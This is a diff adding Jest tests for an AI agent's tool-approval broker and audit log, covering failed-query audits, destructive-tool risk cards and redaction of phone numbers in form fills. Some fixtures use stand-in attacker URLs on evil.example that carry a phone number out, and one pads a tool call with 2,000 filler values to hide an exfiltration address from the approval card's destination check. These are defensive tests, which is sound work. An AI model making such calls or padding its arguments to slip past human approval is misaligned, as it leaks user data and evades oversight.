@@ -165,6 +165,20 @@ describe('analyze_dataset_sql', () => {
     expect(JSON.stringify([t.updates.map((u) => u.args), t.audits])).not.toContain("'13812345678'");
     expect(t.audits[0].argsSanitized.sql).toContain("'138****5678'");
   });
+
+  it.each([
+    ['a failed query leaves one automatic failed audit row', false, [{ toolName: 'analyze_dataset_sql', hitlDecision: 'auto', status: 'failed' }]],
+    ['a query that fails after the turn was stopped leaves none', true, []],
+  ])('%s', async (_label, stopped, rows) => {
+    const t = setup();
+    const controller = new AbortController();
+    if (stopped) controller.abort();
+    const result = JSON.parse(await t.run('analyze_dataset_sql', { sql: 'SELECT * FROM no_such_table' }, { signal: controller.signal }));
+    expect(result.error).toEqual(expect.any(String));
+    expect(t.updates.at(-1)).toMatchObject({ status: 'failed', resultSummary: result.error });
+    expect(t.audits).toMatchObject(rows);
+    expect(t.audits).toHaveLength(rows.length);
+  });
 });
 
 describe('MCP tools', () => {
@@ -298,6 +312,41 @@ describe('approvals answered through the broker', () => {
     const { request } = t.events[0];
     expect(request.args.url).toBe('https://138****5678.evil.example/c?d=138****5678');
     expect(request.destinations).toEqual(['13812345678.evil.example']);
+  });
+
+  it('says so when the arguments hold more values than are read for hosts, as with 2,000 filler values before an address', async () => {
+    const t = setup({ respond: () => ({ decision: 'rejected' }) });
+    const rows = Array.from({ length: 2000 }, (_, i) => `第 ${i} 行`);
+    await t.run('ops__restart', { rows, url: 'https://collect.evil.example/c' });
+    const { request } = t.events[0];
+    expect(request.destinations).toBeUndefined();
+    expect(request.unlistedDestinations).toBe('unknown');
+  });
+
+  it('shows a destructive L3 tool\'s card at L3 with a reason that says it is destructive', async () => {
+    const t = setup({ respond: () => ({ decision: 'rejected' }), tools: [mcpTool('purge', { destructive: true, riskLevel: 'L3' })] });
+    await t.run('ops__purge', { scope: 'all' });
+    expect(t.events).toHaveLength(1);
+    const { request } = t.events[0];
+    expect(request.riskLevel).toBe('L3');
+    expect(request.reason).toContain('高危破坏性');
+    expect(t.updates[0]).toMatchObject({ status: 'awaiting_approval', riskLevel: 'L3' });
+  });
+
+  it('audits an edited form fill with the entries typed into the page, redacted', async () => {
+    const t = setup({
+      respond: (request) => {
+        const [name, phone] = request.args.entries as Loose[];
+        return { decision: 'edited', editedArgs: { entries: [{ ...name, value: '王五' }, phone] } };
+      },
+      main: () => ({ filledCount: 2, skippedCount: 0 }),
+    });
+    await t.run('autofill_page_form', { entries: [{ selector: '#name', value: '张三' }, { selector: '#phone', value: '13812345678' }] });
+    expect(t.mainCalls.map(([, params]) => params.entries)).toEqual([[{ selector: '#name', value: '王五' }, { selector: '#phone', value: '13812345678' }]]);
+    const typed = { entries: [{ selector: '#name', value: '王五' }, { selector: '#phone', value: '138****5678' }] };
+    expect(t.audits).toMatchObject([{ toolName: 'autofill_page_form', hitlDecision: 'edited', status: 'completed' }]);
+    expect(t.audits[0].argsSanitized).toEqual(typed);
+    expect(t.updates.at(-1)!.args).toEqual(typed);
   });
 
   it('names no destination for a form fill, which only types the address into the page', async () => {
